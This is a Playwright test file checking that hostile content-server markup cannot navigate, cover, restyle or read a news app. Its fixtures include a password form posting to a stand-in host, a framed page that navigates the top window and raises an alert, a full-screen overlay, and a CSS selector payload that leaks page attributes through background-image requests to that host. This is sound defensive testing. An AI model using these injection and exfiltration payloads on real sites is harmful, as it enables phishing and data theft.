import { type BrowserContext, type Locator, type Page, expect, test } from '@playwright/test';
import demo from '../config/demo.json' with { type: 'json' };
import { PLACES, type Place, endpoint } from './server-markup.ts';
import { openApp } from './support.ts';

// Markup from the content server that tries to leave, replace, restyle or read the app, in each place that
// shows server markup. Whatever it does, the reader stays on the screen, under its header.

const HOSTILE = 'hostile.test';
const FRAMES = 'frames.test';

/** A page of the hostile host's frames: it runs a script, asks for a dialog and offers a way out of the app. */
const FRAME_PAGE = `<p id="ran"></p>
<a id="away" href="https://${HOSTILE}/away" target="_top">away</a>
<script>document.getElementById('ran').textContent = 'ran'; alert('hostile');</script>`;

interface Hostile {
  name: string;
  markup: string;
  act(page: Page, body: Locator): Promise<void>;
  /** The address that a tap opens in a browser window beside the app, if any (in this place). */
  opens?: string | ((place: Place) => string | undefined);
  check?(page: Page, body: Locator, place: Place): Promise<void>;
}

const TEXT = '<p>خبر کا متن</p>';

const HOSTILES: Hostile[] = [
  {
    name: 'a form submitted by Enter',
    markup: `${TEXT}<form action="https://${HOSTILE}/submit"><input name="q" value="متن" aria-label="q"></form>`,
    act: (_page, body) => body.locator('input').press('Enter'),
  },
  {
    name: 'a password form submitted by its button',
    markup: `${TEXT}<form action="https://${HOSTILE}/login" method="post"><input type="password" name="p" value="x" aria-label="p"><button type="submit">بھیجیں</button></form>`,
    act: (_page, body) => body.locator('button').click(),
  },
  {
    name: 'a frame that navigates the top window on a tap and asks for a dialog',
    markup: `${TEXT}<iframe src="https://${FRAMES}/player" title="player" width="300" height="150"></iframe>`,
    act: (_page, body) => body.locator('iframe').contentFrame().locator('#away').click(),
    // A player may still run its scripts.
    check: (page, body) => expect(body.locator('iframe').contentFrame().locator('#ran')).toHaveText('ran'),
  },
  {
    name: 'a link to the top window',
    markup: `${TEXT}<p><a href="https://${HOSTILE}/top" target="_top">ربط</a></p>`,
    act: (_page, body) => body.locator('a').click(),
    opens: `https://${HOSTILE}/top`,
  },
  {
    name: 'a protocol-relative link',
    markup: `${TEXT}<p><a href="//${HOSTILE}/relative">ربط</a></p>`,
    act: (_page, body) => body.locator('a').click(),
    // Read against a story's public link or, in a CMS page, the newspaper's website: both https addresses.
    opens: `https://${HOSTILE}/relative`,
  },
  {
    name: 'links of other schemes',
    markup: `${TEXT}<p><a href="sms:+923001234567">ایک</a> <a href="ftp://${HOSTILE}/file">دو</a> <a href="xmpp:editor@${HOSTILE}">تین</a> <a href="callto:+923001234567">چار</a></p>`,
    act: async (_page, body) => {
      for (const link of await body.locator('a').all()) await link.click();
    },
  },
  {
    name: 'a style element after text',
    markup: `${TEXT}<style>ion-header, app-page-header { transform: translateY(-300px) !important; } ion-toolbar, .bar { display: none !important; }</style>`,
    act: async () => {},
    check: (_page, body) => expect(body.locator('style')).toHaveCount(0),
  },
  {
    name: 'a fixed box over the whole screen',
    markup: `${TEXT}<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: red;"></div>`,
    act: async () => {},
    check: async (page, body, place) => {
      const toolbar = page.locator(place.toolbar);
      expect(await toolbar.evaluate((bar) => {
        const box = bar.getBoundingClientRect();
        return bar.contains(document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2));
      })).toBe(true);
      // Ids of server markup carry a prefix, so that none stands for one of the app's own.
      const [cover, inside] = [(await body.locator('#user-content-cover').boundingBox())!, (await body.boundingBox())!];
      expect(cover.x).toBeGreaterThanOrEqual(inside.x);
      expect(cover.y).toBeGreaterThanOrEqual(inside.y);
      expect(cover.x + cover.width).toBeLessThanOrEqual(inside.x + inside.width);
      expect(cover.y + cover.height).toBeLessThanOrEqual(inside.y + inside.height);
    },
  },
  {
    name: 'a style element that reads the page by attribute selectors',
    markup: `${TEXT}<style>html:has([href*="password="]) body { background-image: url(https://${HOSTILE}/leak-href); } html:has([src*="password="]) body { background-image: url(https://${HOSTILE}/leak-src); }</style>`,
    act: async () => {},
  },
];

/** Answers every address of the two hostile hosts, in the app's page and in any window it opens. */
async function standInHostiles(context: BrowserContext): Promise<void> {
  await context.route(new RegExp(`^https?://${FRAMES.replace('.', '\\.')}/`), (route) => route.fulfill({ contentType: 'text/html', body: FRAME_PAGE }));
  await context.route(new RegExp(`^https?://${HOSTILE.replace('.', '\\.')}/`), (route) => route.fulfill({ contentType: 'text/html', body: '<p>away</p>' }));
}

/** Starts on the front page, as a reader does, and goes to the path inside the running app. */
async function visit(page: Page, path: string): Promise<void> {
  await openApp(page);
  await expect(page.locator('app-tab1 app-featured-card').first()).toBeVisible();
  await page.evaluate((target) => {
    history.pushState({}, '', target);
    dispatchEvent(new PopStateEvent('popstate', { state: {} }));
  }, path);
}

for (const place of PLACES) {
  for (const hostile of HOSTILES) {
    test(`${hostile.name} in ${place.name} leaves the reader in the app`, async ({ page, context }) => {
      await standInHostiles(context);
      await place.serve(page, hostile.markup);
      const hostileRequests: string[] = [];
      page.on('request', (request) => {
        if (new URL(request.url()).hostname === HOSTILE) hostileRequests.push(request.url());
      });
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      const opened: string[] = [];
      page.on('popup', (popup) => opened.push(popup.url()));

      await visit(page, place.path);
      await place.ready(page);
      await page.waitForTimeout(place.linksAfterMs);
      const body = page.locator(place.body);
      // Whether each tap on a link kept its own action, as the page saw it once every handler had run.
      await page.evaluate(() => {
        const taps: boolean[] = [];
        (window as unknown as { linkTaps: boolean[] }).linkTaps = taps;
        addEventListener('click', (event) => {
          if ((event.target as Element).closest('a')) taps.push(event.defaultPrevented);
        });
      });

      await hostile.act(page, body);
      await page.waitForTimeout(500);
      await page.waitForLoadState('networkidle');

      expect(new URL(page.url()).pathname).toBe(place.path);
      await expect(page.locator(place.toolbar)).toBeInViewport({ ratio: 1 });
      await expect(body).toContainText('خبر کا متن');
      expect(hostileRequests).toEqual([]);
      expect(dialogs).toEqual([]);
      const opens = typeof hostile.opens === 'function' ? hostile.opens(place) : hostile.opens;
      await expect.poll(() => opened.map((address) => new URL(address).href)).toEqual(opens ? [opens] : []);
      expect(await page.evaluate(() => (window as unknown as { linkTaps: boolean[] }).linkTaps)).not.toContain(false);
      await hostile.check?.(page, body, place);
    });
  }
}

/** Every attribute and text of the document and of the shadow roots in it. */
function documentTexts(): string[] {
  const texts: string[] = [];
  const walk = (root: Node) => {
    const walker = document.createTreeWalker(root, NodeFilter.SHOW_ELEMENT | NodeFilter.SHOW_TEXT | NodeFilter.SHOW_COMMENT);
    for (let node: Node | null = walker.currentNode; node; node = walker.nextNode()) {
      if (node instanceof Element) {
        for (const attribute of node.attributes) texts.push(attribute.value);
        if (node.shadowRoot) walk(node.shadowRoot);
      } else {
        texts.push(node.nodeValue ?? '');
      }
    }
  };
  walk(document.documentElement);
  return texts;
}

test('nothing in the document holds the API password once the front page has loaded', async ({ page }) => {
  await openApp(page);
  await expect(page.locator('app-tab1 app-featured-card').first()).toBeVisible();
  await page.waitForLoadState('networkidle');
  const texts = await page.evaluate(documentTexts);
  expect(texts.length).toBeGreaterThan(100);
  expect(texts.filter((text) => text.includes(demo.apiPassword))).toEqual([]);
});

/** The frames that the app itself draws around a server's address. */
const FRAMED = [
  {
    name: 'the e-paper page',
    path: '/home/tab4',
    frame: '#epaper-iframe',
    serve: (page: Page) => page.route('**/E-Paper?no-wrapper', (route) => route.fulfill({ contentType: 'text/html', body: FRAME_PAGE })),
  },
  {
    name: "a story's embedded player",
    path: '/detail/2001',
    frame: 'app-detail iframe.embedded-video',
    serve: (page: Page) =>
      page.route(
        (url) => endpoint(url) === 'post_detail',
        async (route) => {
          const answer = await (await route.fetch()).json();
          await route.fulfill({ json: { ...answer, post: { ...answer.post, has_embedded_video: 'yes', embedded_video_link: `https://${FRAMES}/player` } } });
        },
      ),
  },
];

for (const framed of FRAMED) {
  test(`${framed.name} runs its scripts but cannot navigate the app`, async ({ page, context }) => {
    await standInHostiles(context);
    await framed.serve(page);
    const hostileRequests: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).hostname === HOSTILE) hostileRequests.push(request.url());
    });
    page.on('dialog', (dialog) => void dialog.dismiss());
    await openApp(page, framed.path);
    const frame = page.locator(framed.frame).contentFrame();
    await expect(frame.locator('#ran')).toHaveText('ran');
    await frame.locator('#away').click();
    await page.waitForTimeout(500);
    expect(new URL(page.url()).pathname).toBe(framed.path);
    expect(hostileRequests).toEqual([]);
  });
}
